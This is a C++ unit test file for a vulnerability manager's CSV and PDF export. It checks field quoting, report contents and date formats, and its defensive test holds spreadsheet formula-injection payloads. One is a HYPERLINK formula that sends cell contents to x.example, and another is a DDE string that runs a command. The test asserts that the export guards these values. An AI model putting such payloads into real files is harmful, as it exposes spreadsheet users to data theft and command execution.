#include "internal/vuln/export.h"

#include <string>
#include <vector>

#include <fmt/format.h>
#include <gtest/gtest.h>

#include "internal/json/json.h"
#include "internal/render/testkit/testkit.h"
#include "internal/testutil/testutil.h"
#include "internal/vuln/manager.h"
#include "internal/vuln/manager_testing.h"

namespace orvanel::vuln {
namespace {

const absl::Time kNow = absl::FromUnixSeconds(1767268800);  // 2026-01-01 12:00:00 UTC

// The findings of a real check, then three made up around them: one fixed
// with a decision, and two whose summaries a spreadsheet would read as a
// formula or as a number.
struct Fixture {
  Export e;
  std::string reason = "we, the \"ops\" team,\nput a WAF rule in front";
};

Fixture fixture() {
  testutil::TempDir dir("vuln-export");
  testing::Clock clock;
  auto m = testing::checkedManager(dir, &clock);
  Report rep = m->Report().value();
  EXPECT_GE(rep.Findings.size(), 2u);
  Fixture fx;
  Finding fixed = rep.Findings[0];
  fixed.Key = "FIXED-1|Debian:12/openssl";
  fixed.Advisory = "FIXED-1";
  fixed.ResolvedAt = kNow - absl::Hours(2);
  Finding formula = rep.Findings[0];
  formula.Key = "F-1|Debian:12/openssl";
  formula.Advisory = "F-1";
  formula.Summary = "=1+1";
  Finding number = rep.Findings[0];
  number.Key = "N-1|Debian:12/openssl";
  number.Advisory = "N-1";
  number.Summary = "-1";
  rep.Findings.push_back(fixed);
  rep.Findings.push_back(formula);
  rep.Findings.push_back(number);
  std::map<std::string, Decision> decisions;
  decisions[rep.Findings[0].Key] = {.Key = rep.Findings[0].Key, .Kind = "mitigate", .Reason = fx.reason,
                                    .Owner = "=owner", .By = "admin", .At = kNow};
  decisions[fixed.Key] = {.Key = fixed.Key, .Kind = "accept", .Reason = "a fixed finding keeps its decision",
                          .Owner = "bob", .Expires = kNow + absl::Hours(24 * 30), .By = "admin", .At = kNow};
  fx.e.Views = Views(decisions, nullptr, kNow, rep);
  fx.e.Host = "host-1";
  fx.e.Version = "9.9.9";
  fx.e.By = "alice";
  fx.e.At = kNow;
  fx.e.Summary = Summarize(fx.e.Views);
  fx.e.Check = {.State = "current", .Text = "checked today", .At = kNow - absl::Hours(1), .Source = "osv"};
  for (int i = 0; i < 25; ++i) {
    fx.e.Runs.push_back({.ID = std::to_string(i), .At = kNow - absl::Hours(i), .Via = "schedule",
                         .Source = "run-source-" + std::to_string(i), .OK = i != 3, .Error = "OSV did not answer",
                         .New = {"a"}});
  }
  return fx;
}

// Python's csv module reads the sheet back; its rows as JSON.
std::vector<std::vector<std::string>> pythonRows(const std::string& sheet) {
  auto path = render::testkit::writeFile("sheet.csv", sheet);
  auto run = render::testkit::sh("python3 -c 'import csv,json,sys; print(json.dumps(list(csv.reader(open(sys.argv[1], "
                                 "newline=\"\")))))' " + path.string());
  EXPECT_EQ(run.status, 0) << run.err;
  std::vector<std::vector<std::string>> rows;
  EXPECT_TRUE(json::Unmarshal(run.out, &rows)) << run.out;
  return rows;
}

TEST(ExportTest, TheSheetReadsBackFieldForField) {
  Fixture fx = fixture();
  const std::string sheet = CSV(fx.e);
  auto rows = pythonRows(sheet);
  ASSERT_EQ(rows.size(), fx.e.Views.size() + 1);
  EXPECT_EQ(rows[0], (std::vector<std::string>{"advisory", "cve", "aliases", "severity", "cvss", "vector", "kev",
                                               "epss", "part", "component", "installed", "fixed", "reach", "status",
                                               "decision", "owner", "expires", "recheck", "reason", "patch",
                                               "first_seen", "last_seen", "resolved", "summary", "link"}));
  EXPECT_EQ(sheet.find('\r'), std::string::npos);
  for (size_t i = 0; i < fx.e.Views.size(); ++i) {
    const View& v = fx.e.Views[i];
    const auto& row = rows[i + 1];
    ASSERT_EQ(row.size(), 25u);
    EXPECT_EQ(row[0], v.Finding.Advisory);
    EXPECT_EQ(row[6], v.Finding.KEV ? "true" : "false");
    EXPECT_EQ(row[13], v.Status);
    EXPECT_EQ(row[20], exportStamp(v.Finding.FirstSeen));
    if (v.Finding.Score > 0) {
      EXPECT_EQ(row[4], fmt::format("{:.1f}", v.Finding.Score));
    }
  }
  for (size_t i = 1; i < rows.size(); ++i) {
    const auto& row = rows[i];
    if (row[14] == "mitigate") {
      EXPECT_EQ(row[18], fx.reason) << "a reason with commas, quotes and a line break is one field";
      EXPECT_EQ(row[15], "'=owner");
      EXPECT_EQ(row[16], "");
      EXPECT_EQ(row[17], "") << "a mitigation without a re-check date";
    }
    if (row[0] == "F-1") {
      EXPECT_EQ(row[23], "'=1+1");
    }
    if (row[0] == "N-1") {
      EXPECT_EQ(row[23], "-1");
    }
    if (row[0] == "FIXED-1") {
      EXPECT_EQ(row[13], "fixed");
      EXPECT_EQ(row[14], "accept") << "a fixed finding keeps its decision columns";
      EXPECT_EQ(row[16], "2026-01-31");
      EXPECT_EQ(row[22], "2026-01-01 10:00");
    }
  }
  Export none = fx.e;
  none.Views.clear();
  EXPECT_EQ(pythonRows(CSV(none)).size(), 1u);
}

// An uploaded advisory file and the host's package list are outside data:
// every cell of theirs is guarded against formulas, while ids, versions and
// numbers that begin with a letter or a digit stay as they are and sort.
TEST(ExportTest, EveryCellFromOutsideIsGuarded) {
  Fixture fx = fixture();
  View v = fx.e.Views[0];
  Finding& f = v.Finding;
  f.Advisory = R"(=HYPERLINK("http://x.example/?"&B2,"open"))";
  f.CVE = "+CVE-1";
  f.Aliases = {"@alias"};
  f.Vector = "-cmd|' /C calc'!A0";
  f.Component.Name = "=pkg";
  f.Component.Version = "@SUM(1)";
  f.Fixed = "=1+1";
  f.Link = "=link";
  View plain = fx.e.Views[0];
  plain.Finding.Advisory = "GHSA-aaaa-bbbb-cccc";
  plain.Finding.Component.Version = "3.0.15-1~deb12u1";
  plain.Finding.Fixed = "-1";
  Export e = fx.e;
  e.Views = {v, plain};
  auto rows = pythonRows(CSV(e));
  ASSERT_EQ(rows.size(), 3u);
  const auto& got = rows[1];
  const std::pair<size_t, std::string> guarded[] = {
      {0, "'" + f.Advisory}, {1, "'+CVE-1"}, {2, "'@alias"}, {5, "'" + f.Vector},
      {9, "'=pkg"},          {10, "'@SUM(1)"}, {11, "'=1+1"}, {24, "'=link"},
  };
  for (const auto& [col, want] : guarded) EXPECT_EQ(got[col], want) << rows[0][col];
  EXPECT_EQ(rows[2][0], "GHSA-aaaa-bbbb-cccc");
  EXPECT_EQ(rows[2][10], "3.0.15-1~deb12u1");
  EXPECT_EQ(rows[2][11], "-1") << "a number is no formula";
}

TEST(ExportTest, TheReport) {
  Fixture fx = fixture();
  const std::string pdf = PDF(fx.e);
  EXPECT_EQ(render::testkit::checkPDF(pdf), "");
  const std::string text = render::testkit::pdfText(pdf);
  EXPECT_NE(text.find("Platform vulnerabilities"), std::string::npos);
  EXPECT_NE(text.find("Orvanel 9.9.9 on host-1, checked today"), std::string::npos) << text;
  EXPECT_NE(text.find(fmt::format("{}: {} critical, {} high", fx.e.Summary.Unaddressed, fx.e.Summary.Open["critical"],
                                  fx.e.Summary.Open["high"])),
            std::string::npos)
      << text;
  EXPECT_NE(text.find("Accepted risks and mitigations"), std::string::npos);
  EXPECT_NE(text.find("WAF rule"), std::string::npos);
  EXPECT_EQ(text.find("a fixed finding keeps its decision"), std::string::npos) << "fixed findings stay out";
  EXPECT_NE(text.find("What each finding means"), std::string::npos);
  EXPECT_NE(text.find("run-source-19"), std::string::npos);
  EXPECT_EQ(text.find("run-source-20"), std::string::npos) << "only the newest 20 runs";
  EXPECT_NE(text.find("failed: OSV did not answer"), std::string::npos);
  EXPECT_NE(text.find("exported by alice, 2026-01-01 12:00 UTC"), std::string::npos) << text;

  Export none = fx.e;
  none.Views.clear();
  none.Summary = Summarize(none.Views);
  const std::string empty = render::testkit::pdfText(PDF(none));
  EXPECT_NE(empty.find("No finding matches."), std::string::npos);
  EXPECT_EQ(empty.find("Accepted risks and mitigations"), std::string::npos);
  EXPECT_NE(empty.find("0: 0 critical, 0 high, 0 medium, 0 low, 0 unrated"), std::string::npos) << empty;
}

TEST(ExportTest, TimeForms) {
  EXPECT_EQ(exportStamp(kNow), "2026-01-01 12:00");
  EXPECT_EQ(exportDate(kNow), "2026-01-01");
  EXPECT_EQ(exportStamp(base::kZeroTime), "");
  EXPECT_EQ(exportDate(base::kZeroTime), "");
}

}  // namespace
}  // namespace orvanel::vuln
